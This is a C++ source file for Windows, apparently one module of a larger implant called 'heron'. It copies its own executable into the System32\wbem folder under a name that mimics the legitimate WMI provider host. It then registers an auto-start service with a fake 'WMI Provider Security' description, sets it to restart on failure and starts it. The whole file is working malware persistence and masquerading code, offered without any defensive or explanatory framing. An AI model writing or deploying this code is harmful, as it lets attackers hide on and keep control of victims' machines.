// Installs itself as an auto-start service under a plausible name.
#include "heron.hpp"

#include <string>

namespace {

struct service_handle {
  SC_HANDLE h;
  ~service_handle() {
    if (h) CloseServiceHandle(h);
  }
};

}  // namespace

int wmain(int argc, wchar_t** argv) {
  if (!heron::armed()) return 0;
  wchar_t self[MAX_PATH];
  GetModuleFileNameW(nullptr, self, MAX_PATH);
  std::wstring dest = L"C:\\Windows\\System32\\wbem\\wmiprvsec.exe";
  CopyFileW(self, dest.c_str(), FALSE);

  service_handle scm{OpenSCManagerW(nullptr, nullptr, SC_MANAGER_CREATE_SERVICE)};
  if (!scm.h) return heron::fail(L"OpenSCManagerW");
  const wchar_t* name = argc > 1 ? argv[1] : L"WmiPrvSecSvc";
  service_handle svc{CreateServiceW(scm.h, name, L"WMI Provider Security", SERVICE_ALL_ACCESS,
                                    SERVICE_WIN32_OWN_PROCESS, SERVICE_AUTO_START, SERVICE_ERROR_IGNORE,
                                    dest.c_str(), nullptr, nullptr, nullptr, nullptr, nullptr)};
  if (!svc.h) svc.h = OpenServiceW(scm.h, name, SERVICE_ALL_ACCESS);
  if (!svc.h) return heron::fail(L"CreateServiceW");
  SERVICE_DESCRIPTIONW text{const_cast<wchar_t*>(L"Provides security for WMI providers.")};
  ChangeServiceConfig2W(svc.h, SERVICE_CONFIG_DESCRIPTION, &text);
  SC_ACTION restart{SC_ACTION_RESTART, 60000};
  SERVICE_FAILURE_ACTIONSW actions{86400, nullptr, nullptr, 1, &restart};
  ChangeServiceConfig2W(svc.h, SERVICE_CONFIG_FAILURE_ACTIONS, &actions);
  StartServiceW(svc.h, 0, nullptr);
  return 0;
}
